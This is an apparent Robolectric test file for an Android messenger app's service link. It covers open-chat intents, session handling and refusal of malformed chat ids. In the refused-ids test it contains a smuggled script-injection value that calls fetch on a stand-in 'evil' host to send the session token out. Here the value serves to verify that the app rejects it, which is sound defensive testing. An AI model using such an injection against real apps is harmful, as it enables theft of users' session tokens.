package example.velmora.messenger.service;

import static example.velmora.messenger.channels.CodecVectors.assertSame;
import static org.junit.Assert.assertEquals;
import static org.junit.Assert.assertFalse;
import static org.junit.Assert.assertNotEquals;
import static org.junit.Assert.assertNotNull;
import static org.junit.Assert.assertNull;
import static org.junit.Assert.assertTrue;
import static org.robolectric.Shadows.shadowOf;

import android.app.Application;
import android.app.PendingIntent;
import android.content.ComponentName;
import android.content.Context;
import android.content.ContextWrapper;
import android.content.Intent;
import android.content.pm.PackageManager;
import android.content.pm.ResolveInfo;
import android.content.pm.ServiceInfo;
import android.os.Bundle;
import android.os.Parcel;
import android.os.Parcelable;
import example.velmora.messenger.AppExtensions;
import example.velmora.messenger.Harness;
import example.velmora.messenger.MainActivity;
import example.velmora.messenger.ShellConfig;
import example.velmora.messenger.channels.CodecVectors;
import example.velmora.messenger.channels.MethodCall;
import example.velmora.messenger.channels.StandardCodec;
import java.util.ArrayList;
import java.util.Base64;
import java.util.LinkedHashMap;
import java.util.List;
import java.util.Map;
import org.json.JSONObject;
import org.junit.Before;
import org.junit.Test;
import org.junit.runner.RunWith;
import org.robolectric.Robolectric;
import org.robolectric.RobolectricTestRunner;
import org.robolectric.RuntimeEnvironment;
import org.robolectric.android.controller.ActivityController;
import org.robolectric.android.controller.ServiceController;
import org.robolectric.shadows.ShadowLog;

/**
 * The app's native service and the open-chat intent, on the app's own activity: the runtime's side
 * is played through the host's messages, as the runtime view would send them.
 */
@RunWith(RobolectricTestRunner.class)
public class ServiceTest {
  private static final String TOKEN = "tok-5e55ion-SECRET";

  private Application app;
  private final List<String> sent = new ArrayList<>();
  private int nextId = 1;

  @Before
  public void setUp() {
    ShadowLog.clear();
    app = RuntimeEnvironment.getApplication();
  }

  private static Map<Object, Object> map(Object... kv) {
    Map<Object, Object> m = new LinkedHashMap<>();
    for (int i = 0; i < kv.length; i += 2) m.put(kv[i], kv[i + 1]);
    return m;
  }

  private static Intent openChat(Object chatId) {
    Intent i = new Intent(ServiceLink.ACTION_OPEN_CHAT);
    if (chatId instanceof Integer) i.putExtra("chatId", (Integer) chatId);
    else if (chatId instanceof Long) i.putExtra("chatId", (Long) chatId);
    else if (chatId instanceof String) i.putExtra("chatId", (String) chatId);
    else if (chatId instanceof Double) i.putExtra("chatId", (Double) chatId);
    else if (chatId instanceof Boolean) i.putExtra("chatId", (Boolean) chatId);
    return i;
  }

  /** The app's activity, its host talking to this test as its runtime (hello said). */
  private MainActivity start(Intent intent) {
    ActivityController<MainActivity> c = Robolectric.buildActivity(MainActivity.class, intent);
    MainActivity a = c.setup().get();
    activity = a;
    a.host().attach(sent::add);
    runtime("{\"type\":\"hello\",\"protocol\":1}");
    assertEquals("welcome", next(a).optString("type"));
    return a;
  }

  private MainActivity activity;

  private void runtime(String json) {
    activity.host().onRuntimeMessage(json);
    Harness.idle();
  }

  private JSONObject next(MainActivity a) {
    Harness.idle();
    assertFalse("the host sent nothing more", sent.isEmpty());
    try {
      return new JSONObject(sent.remove(0));
    } catch (org.json.JSONException e) {
      throw new AssertionError(e);
    }
  }

  private void assertNothingMore() {
    Harness.idle();
    assertTrue("the host sent " + sent, sent.isEmpty());
  }

  /** The shell calls the native service; returns the decoded answer (null: no handler). */
  private StandardCodec.Envelope shellCalls(String method, Object arguments) throws Exception {
    int id = nextId++;
    String data = Base64.getEncoder().encodeToString(StandardCodec.encodeMethodCall(method, arguments));
    runtime("{\"id\":" + id + ",\"op\":\"channelSend\",\"channel\":\"" + ShellConfig.SERVICE_CHANNEL + "\",\"data\":\"" + data + "\"}");
    JSONObject reply = next(activity);
    assertEquals(reply.toString(), id, reply.getInt("id"));
    return reply.isNull("value") ? null : StandardCodec.decodeEnvelope(Base64.getDecoder().decode(reply.getString("value")));
  }

  /** The next "openChat" the host sends to the shell: its call number and argument. */
  private Object[] nextOpenChat() throws Exception {
    JSONObject event = next(activity);
    assertEquals(event.toString(), "channelMessage", event.getString("event"));
    assertEquals(ShellConfig.SERVICE_CHANNEL, event.getString("channel"));
    MethodCall call = StandardCodec.decodeMethodCall(Base64.getDecoder().decode(event.getString("data")));
    assertEquals("openChat", call.method);
    return new Object[] {event.getInt("call"), call.arguments};
  }

  private void shellAnswers(int call, byte[] answer) throws Exception {
    String data = answer == null ? "null" : "\"" + Base64.getEncoder().encodeToString(answer) + "\"";
    runtime("{\"id\":" + nextId++ + ",\"op\":\"channelReply\",\"call\":" + call + ",\"data\":" + data + "}");
    assertTrue(next(activity).getBoolean("ok"));
  }

  /**
   * Runs the next intent the app sent to its service (the one the registry names, which may be the
   * app's own) on the shell's VelmoraService, the reader of those intents.
   */
  private VelmoraService runNextServiceIntent(ServiceController<VelmoraService> service) {
    Intent intent = shadowOf(app).getNextStartedService();
    assertNotNull("no service intent", intent);
    assertEquals(new ComponentName(app, AppExtensions.of(app).service()), intent.getComponent());
    // Through a parcel, as the system hands it over.
    Parcel p = Parcel.obtain();
    intent.writeToParcel(p, 0);
    p.setDataPosition(0);
    Intent delivered = Intent.CREATOR.createFromParcel(p);
    p.recycle();
    service.withIntent(delivered).startCommand(0, 1);
    return service.get();
  }

  private static List<String> logs() {
    List<String> lines = new ArrayList<>();
    for (ShadowLog.LogItem item : ShadowLog.getLogs()) lines.add(item.tag + ": " + item.msg + (item.throwable == null ? "" : " " + item.throwable));
    return lines;
  }

  private static void assertTokenNeverLogged() {
    for (String line : logs()) assertFalse(line, line.contains(TOKEN));
  }

  @Test
  public void theServiceIsStartedWithTheSessionAndUpdatedWithTheActiveChatKindsKept() throws Exception {
    activity = start(new Intent(Intent.ACTION_MAIN));
    ServiceController<VelmoraService> service = Robolectric.buildService(VelmoraService.class).create();

    StandardCodec.Envelope answer = shellCalls("startService", map("token", TOKEN, "userId", (1L << 53) + 1));
    assertTrue(answer.success);
    VelmoraService s = runNextServiceIntent(service);
    assertEquals(TOKEN, s.token());
    assertSame("userId", (1L << 53) + 1, s.userId());

    Object[][] chats = {{42}, {"42"}, {2.5}, {null}};
    for (Object[] chat : chats) {
      assertTrue(shellCalls("setActiveChat", map("chatId", chat[0])).success);
      assertSame("chatId", chat[0], runNextServiceIntent(service).activeChatId());
    }
    // A later session replaces the first; the user id keeps its kind (a text here).
    shellCalls("startService", map("token", TOKEN + "2", "userId", "u-1"));
    s = runNextServiceIntent(service);
    assertEquals(TOKEN + "2", s.token());
    assertSame("userId", "u-1", s.userId());

    // Anything else is answered not-implemented and starts nothing.
    assertEquals(0, shellCallsRaw("stopService"));
    assertEquals("badArgument", shellCalls("startService", map("userId", 1)).code);
    // A chat report without its map says nothing of the chat (it does not mean "left the chat").
    assertEquals("badArgument", shellCalls("setActiveChat", null).code);
    assertEquals("badArgument", shellCalls("setActiveChat", 5).code);
    assertNull(shadowOf(app).getNextStartedService());
    assertTokenNeverLogged();
  }

  private int shellCallsRaw(String method) throws Exception {
    int id = nextId++;
    String data = Base64.getEncoder().encodeToString(StandardCodec.encodeMethodCall(method, null));
    runtime("{\"id\":" + id + ",\"op\":\"channelSend\",\"channel\":\"" + ShellConfig.SERVICE_CHANNEL + "\",\"data\":\"" + data + "\"}");
    return Base64.getDecoder().decode(next(activity).getString("value")).length;
  }

  @Test
  public void anOpenChatIntentWaitsForTheShellAndGoesOnceItIsReady() throws Exception {
    activity = start(openChat(42));
    // The shell is up but has not reported a session: nothing is sent yet.
    assertNothingMore();
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    Object[] call = nextOpenChat();
    assertSame("argument", 42, call[1]);
    shellAnswers((Integer) call[0], StandardCodec.encodeSuccessEnvelope(null));

    // Ready now: a later intent goes at once; a text id as the page's string literal.
    activity.onNewIntent(openChat("c-7_X"));
    call = nextOpenChat();
    assertSame("argument", "\"c-7_X\"", call[1]);
    shellAnswers((Integer) call[0], StandardCodec.encodeSuccessEnvelope(null));
    activity.onNewIntent(openChat(1L << 40));
    assertSame("argument", 1L << 40, nextOpenChat()[1]);
    assertTokenNeverLogged();
  }

  @Test
  public void whileTheChatViewLoadsANewDocumentARequestWaitsForItsSessionReport() throws Exception {
    // The app made chat view 1 at start, with the build's first load.
    activity = start(new Intent(Intent.ACTION_MAIN));
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    android.webkit.WebView web = activity.host().views().get(1).web();
    // A reload, or a page of another origin: its selectChat is not there until it has loaded.
    shadowOf(web).getWebViewClient().onPageStarted(web, "https://elsewhere.example/", null);
    // The first load switched the page events on, as the shell does.
    assertEquals("pageStarted", next(activity).optString("event"));
    activity.onNewIntent(openChat(5));
    assertNothingMore();
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    assertSame("argument", 5, nextOpenChat()[1]);
  }

  @Test
  public void aCallTheShellCannotTakeWaitsForItsNextSessionAndTheLatestRequestWins() throws Exception {
    activity = start(new Intent(Intent.ACTION_MAIN));
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    activity.onNewIntent(openChat(1));
    Object[] first = nextOpenChat();
    // While it is on its way, two more come: only the latest is kept.
    activity.onNewIntent(openChat(2));
    activity.onNewIntent(openChat(3));
    assertNothingMore();
    // The shell's runtime started again and has no handler yet.
    shellAnswers((Integer) first[0], null);
    assertNothingMore();
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    Object[] again = nextOpenChat();
    assertSame("argument", 3, again[1]);
    shellAnswers((Integer) again[0], StandardCodec.encodeSuccessEnvelope(null));
    assertNothingMore();
  }

  @Test
  public void aRequestAnsweredNoHandlerIsSentAgainAfterTheNextSessionAndNewOnesWaitForIt() throws Exception {
    activity = start(new Intent(Intent.ACTION_MAIN));
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    activity.onNewIntent(openChat(1));
    Object[] call = nextOpenChat();
    shellAnswers((Integer) call[0], null);
    assertNothingMore();
    // The one request is kept for the shell's next session report.
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    call = nextOpenChat();
    assertSame("argument", 1, call[1]);
    shellAnswers((Integer) call[0], null);
    // Not ready after "no handler": a new request waits too, and replaces the kept one.
    activity.onNewIntent(openChat(2));
    assertNothingMore();
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    call = nextOpenChat();
    assertSame("argument", 2, call[1]);
    shellAnswers((Integer) call[0], StandardCodec.encodeSuccessEnvelope(null));
    assertNothingMore();
  }

  @Test
  public void aRequestThatCameDuringACallGoesWhenTheShellHasAnsweredIt() throws Exception {
    activity = start(new Intent(Intent.ACTION_MAIN));
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    byte[][] answers = {StandardCodec.encodeSuccessEnvelope(null), StandardCodec.encodeErrorEnvelope("busy", null, null)};
    int chat = 0;
    for (byte[] answer : answers) {
      activity.onNewIntent(openChat(++chat));
      Object[] first = nextOpenChat();
      activity.onNewIntent(openChat(++chat));
      assertNothingMore();
      // The waiting request goes as the answer is taken, before the host's reply to it.
      runtime("{\"id\":" + nextId++ + ",\"op\":\"channelReply\",\"call\":" + first[0] + ",\"data\":\"" + Base64.getEncoder().encodeToString(answer) + "\"}");
      Object[] next = nextOpenChat();
      assertTrue(next(activity).getBoolean("ok"));
      assertSame("argument", chat, next[1]);
      shellAnswers((Integer) next[0], StandardCodec.encodeSuccessEnvelope(null));
      assertNothingMore();
    }
  }

  @Test
  public void anIntentWithAChatIdOfAnotherFormIsRefusedWithALogLineAndNothingIsSent() throws Exception {
    activity = start(new Intent(Intent.ACTION_MAIN));
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    Object[][] refused = {
      {"1); fetch('//evil/' + sessionToken); (1", "1 to 64 letters"},
      {"'quoted'", "1 to 64 letters"},
      {"\"c\"", "1 to 64 letters"},
      {"", "1 to 64 letters"},
      {"a".repeat(65), "1 to 64 letters"},
      {"тест", "1 to 64 letters"},
      {"a\nb", "1 to 64 letters"},
      {"a\u2028b", "1 to 64 letters"},
      {4.2, "neither an integer nor a text"},
      {true, "neither an integer nor a text"},
      {null, "without a chat id"},
    };
    for (Object[] row : refused) {
      ShadowLog.clear();
      activity.onNewIntent(openChat(row[0]));
      assertNothingMore();
      List<String> lines = logs();
      assertEquals(String.valueOf(row[0]) + ": " + lines, 1, lines.size());
      assertTrue(lines.get(0), lines.get(0).startsWith("velmora: refused an open-chat intent") && lines.get(0).contains((String) row[1]));
      if (row[0] instanceof String && !((String) row[0]).isEmpty()) assertFalse(lines.get(0), lines.get(0).contains((String) row[0]));
    }
    // The longest plain id still goes.
    activity.onNewIntent(openChat("a".repeat(64)));
    assertSame("argument", "\"" + "a".repeat(64) + "\"", nextOpenChat()[1]);
  }

  /** A Parcelable of another app, which this app cannot unparcel. */
  static final class Foreign implements Parcelable {
    @Override
    public int describeContents() {
      return 0;
    }

    @Override
    public void writeToParcel(Parcel dest, int flags) {
      dest.writeInt(1);
    }
  }

  @Test
  public void extrasThatCannotBeReadAreRefusedWithoutACrash() throws Exception {
    activity = start(new Intent(Intent.ACTION_MAIN));
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    Intent sent = new Intent(ServiceLink.ACTION_OPEN_CHAT).putExtra("chatId", new Foreign());
    Parcel p = Parcel.obtain();
    sent.writeToParcel(p, 0);
    p.setDataPosition(0);
    Intent intent = Intent.CREATOR.createFromParcel(p);
    p.recycle();
    activity.onNewIntent(intent);
    assertNothingMore();
    boolean logged = false;
    for (String line : logs()) logged |= line.contains("refused an open-chat intent: its extras cannot be read");
    assertTrue(logs().toString(), logged);
  }

  @Test
  public void reopeningTheAppFromTheRecentTasksDoesNotOpenTheChatAgain() throws Exception {
    Intent fromHistory = openChat(42).addFlags(Intent.FLAG_ACTIVITY_LAUNCHED_FROM_HISTORY);
    activity = start(fromHistory);
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    assertNothingMore();
  }

  @Test
  public void aNotificationTapIsAnImmutableOpenChatIntentOfItsOwnPerChat() throws Exception {
    PendingIntent forInt = ServiceLink.openChatPendingIntent(app, 42);
    PendingIntent forText = ServiceLink.openChatPendingIntent(app, "c-7");
    PendingIntent forOther = ServiceLink.openChatPendingIntent(app, 43);
    assertTrue(shadowOf(forInt).isImmutable());
    assertTrue(shadowOf(forInt).isActivity());
    assertNotEquals(forInt, forOther);
    assertNotEquals(forInt, forText);
    Intent saved = shadowOf(forText).getSavedIntent();
    assertEquals(new ComponentName(app, MainActivity.class), saved.getComponent());
    // It matches the activity's own intent filters, also as an intent without its component.
    List<ResolveInfo> found =
        app.getPackageManager().queryIntentActivities(new Intent(saved).setComponent(null).setPackage(app.getPackageName()), PackageManager.MATCH_DEFAULT_ONLY);
    assertEquals(1, found.size());

    activity = start(new Intent(Intent.ACTION_MAIN));
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    activity.onNewIntent(shadowOf(forInt).getSavedIntent());
    assertSame("argument", 42, nextOpenChat()[1]);
  }

  @Test
  public void theManifestTakesTheOpenChatIntentAndKeepsTheServiceToTheApp() throws Exception {
    PackageManager pm = app.getPackageManager();
    List<ResolveInfo> found =
        pm.queryIntentActivities(new Intent(ServiceLink.ACTION_OPEN_CHAT).setPackage(app.getPackageName()), PackageManager.MATCH_DEFAULT_ONLY);
    assertEquals(1, found.size());
    assertEquals(MainActivity.class.getName(), found.get(0).activityInfo.name);
    ServiceInfo info = pm.getServiceInfo(new ComponentName(app, AppExtensions.of(app).service()), 0);
    assertFalse(info.exported);
  }

  /**
   * A context on which the system refuses to start services while `background` is set (API 26+),
   * and refuses the intents `tooLarge` picks as a binder transaction refuses a parcel over its
   * limit (ActivityManager rethrows the TransactionTooLargeException as a RuntimeException), in
   * the background too, since the parcel is refused before the system looks at the app's state.
   */
  static final class BackgroundLimits extends ContextWrapper {
    boolean background;
    java.util.function.Predicate<Intent> tooLarge = intent -> false;
    final List<Intent> started = new ArrayList<>();

    BackgroundLimits(Context base) {
      super(base);
    }

    @Override
    public Context getApplicationContext() {
      return this;
    }

    @Override
    public ComponentName startService(Intent service) {
      if (tooLarge.test(service)) throw new RuntimeException(new android.os.TransactionTooLargeException("data parcel size 1048812 bytes"));
      if (background) throw new IllegalStateException("Not allowed to start service " + service + ": app is in background");
      started.add(service);
      return service.getComponent();
    }
  }

  @Test
  public void aStartRefusedInTheBackgroundDoesNotCrashAndTheLatestSessionGoesWhenTheAppIsInFront() throws Exception {
    Harness h = new Harness();
    h.hello();
    BackgroundLimits context = new BackgroundLimits(app);
    ServiceLink link = new ServiceLink(context, h.channels, VelmoraService.class);
    context.background = true;
    callOn(h, 1, "startService", map("token", TOKEN, "userId", 1));
    callOn(h, 2, "setActiveChat", map("chatId", 5));
    callOn(h, 3, "startService", map("token", TOKEN + "-new", "userId", 2));
    assertTrue(context.started.isEmpty());
    context.background = false;
    link.onForeground();
    assertEquals(2, context.started.size());
    assertEquals(TOKEN + "-new", VelmoraService.token(context.started.get(0)));
    assertSame("userId", 2, VelmoraService.userId(context.started.get(0)));
    assertSame("chatId", 5, VelmoraService.chatId(context.started.get(1)));
    link.onForeground();
    assertEquals(2, context.started.size());
    assertTokenNeverLogged();
  }

  @Test
  public void aRestoredActivityDoesNotOpenItsFirstIntentsChatAgain() throws Exception {
    activity = Robolectric.buildActivity(MainActivity.class, openChat(42)).setup(new Bundle()).get();
    activity.host().attach(sent::add);
    runtime("{\"type\":\"hello\",\"protocol\":1}");
    assertEquals("welcome", next(activity).optString("type"));
    shellCalls("startService", map("token", TOKEN, "userId", 7));
    assertNothingMore();
  }

  @Test
  public void whatTheSystemRefusedInTheBackgroundGoesWhenTheActivityStartsAgain() throws Exception {
    ActivityController<MainActivity> c = Robolectric.buildActivity(MainActivity.class, new Intent(Intent.ACTION_MAIN)).setup();
    activity = c.get();
    activity.host().attach(sent::add);
    runtime("{\"type\":\"hello\",\"protocol\":1}");
    next(activity);
    // The activity's link to the service, on a context that refuses starts while in the background.
    BackgroundLimits context = new BackgroundLimits(app);
    java.lang.reflect.Field field = MainActivity.class.getDeclaredField("service");
    field.setAccessible(true);
    field.set(activity, new ServiceLink(context, activity.channels(), VelmoraService.class));
    context.background = true;
    assertTrue(shellCalls("startService", map("token", TOKEN, "userId", 7)).success);
    assertTrue(context.started.isEmpty());
    context.background = false;
    c.pause().stop().restart();
    assertEquals(1, context.started.size());
    assertEquals(TOKEN, VelmoraService.token(context.started.get(0)));
  }

  @Test
  public void aSessionTheSystemRefusesToDeliverIsDroppedUnloggedAndTheChatUpdatesGoOn() throws Exception {
    Harness h = new Harness();
    h.hello();
    BackgroundLimits context = new BackgroundLimits(app);
    ServiceLink link = new ServiceLink(context, h.channels, VelmoraService.class);
    String huge = TOKEN + "x".repeat(1 << 20);
    context.tooLarge = intent -> huge.equals(VelmoraService.token(intent));
    assertEquals("serviceRefused", answerOf(h, 1, "startService", map("token", huge, "userId", 1)).code);
    callOn(h, 2, "setActiveChat", map("chatId", 5));
    assertEquals(1, context.started.size());
    assertSame("chatId", 5, VelmoraService.chatId(context.started.get(0)));

    // In the background: the refused session is not kept, so the chat that waits goes alone.
    context.background = true;
    assertEquals("serviceRefused", answerOf(h, 3, "startService", map("token", huge, "userId", 1)).code);
    callOn(h, 4, "setActiveChat", map("chatId", 6));
    context.background = false;
    link.onForeground();
    assertEquals(2, context.started.size());
    assertSame("chatId", 6, VelmoraService.chatId(context.started.get(1)));
    // A session that fits goes as before.
    callOn(h, 5, "startService", map("token", TOKEN, "userId", 2));
    assertEquals(TOKEN, VelmoraService.token(context.started.get(2)));

    boolean said = false;
    for (String line : logs()) {
      said |= line.equals("velmora: the system refused to deliver the session to the service (android.os.TransactionTooLargeException); it is dropped");
    }
    assertTrue(logs().toString(), said);
    assertTokenNeverLogged();
  }

  private static StandardCodec.Envelope answerOf(Harness h, int id, String method, Object arguments) throws Exception {
    String data = Base64.getEncoder().encodeToString(StandardCodec.encodeMethodCall(method, arguments));
    JSONObject reply =
        h.command("{\"id\":" + id + ",\"op\":\"channelSend\",\"channel\":\"" + ShellConfig.SERVICE_CHANNEL + "\",\"data\":\"" + data + "\"}");
    return StandardCodec.decodeEnvelope(Base64.getDecoder().decode(reply.getString("value")));
  }

  private static void callOn(Harness h, int id, String method, Object arguments) throws Exception {
    String data = Base64.getEncoder().encodeToString(StandardCodec.encodeMethodCall(method, arguments));
    JSONObject reply =
        h.command("{\"id\":" + id + ",\"op\":\"channelSend\",\"channel\":\"" + ShellConfig.SERVICE_CHANNEL + "\",\"data\":\"" + data + "\"}");
    assertTrue(reply.toString(), StandardCodec.decodeEnvelope(Base64.getDecoder().decode(reply.getString("value"))).success);
  }
}
